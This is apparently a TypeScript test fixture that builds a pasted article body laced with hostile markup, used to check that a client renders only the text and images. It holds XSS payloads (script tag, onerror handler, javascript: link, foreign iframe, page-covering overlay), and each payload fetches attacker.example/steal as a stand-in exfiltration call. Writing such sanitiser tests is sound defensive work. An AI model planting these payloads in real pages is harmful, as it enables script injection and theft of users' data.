/**
 * An article body as it might arrive pasted from a web page, carrying markup that must never act
 * in the client: a script, an event handler, a script link, a foreign frame and a layer that
 * covers the page. Every payload that runs sets the global below and calls alert, so a test can
 * tell whether any of them did.
 */
export const HOSTILE_TITLE = '【安全演示】含恶意标记的转载网页';

/** Set on the page's window by any payload that manages to run. */
export const HOSTILE_GLOBAL = '__lumoraHostile';

/** A reserved name that never resolves: a request to it would show in a test's network log. */
export const FOREIGN_ORIGIN = 'https://attacker.example';

const MISSING_PICTURE = '0'.repeat(32);

const payload = (vector: string) =>
  `window.${HOSTILE_GLOBAL}='${vector}';fetch('${FOREIGN_ORIGIN}/steal?from=${vector}');alert('${vector}')`;

export function hostileBody(pictureId: string): string {
  return [
    '<p>这是一篇从外部网页转载的文章，原网页中夹带了脚本、事件处理器、伪链接、外部框架和遮盖页面的样式。',
    '客户端只显示其中的文字和图片，其余标记一律不起作用。</p>',
    `<script>${payload('script')}</script>`,
    '<h3>诚信上网，从辨别网页内容开始</h3>',
    '<p>网络信息良莠不齐，转载内容前应核实来源，不点击来历不明的链接，不在陌生页面输入账号和密码。</p>',
    `<p><img src="common/download/${MISSING_PICTURE}" onerror="${payload('onerror')}" alt="无法显示的图片"></p>`,
    `<p><a href="javascript:${payload('link')}">点击查看原文</a></p>`,
    `<iframe src="${FOREIGN_ORIGIN}/frame.html" width="320" height="180"></iframe>`,
    '<div style="position:fixed;inset:0;z-index:2147483647;background:#b91c1c;color:#fff">',
    '页面已被遮盖</div>',
    '<p>遇到可疑网页时，请及时向学校网络信息中心反映。</p>',
    `<p><img src="common/download/${pictureId}" style="width:100%" alt="清风校园"></p>`,
    '<p style="text-align:right">网络信息中心</p>',
  ].join('');
}
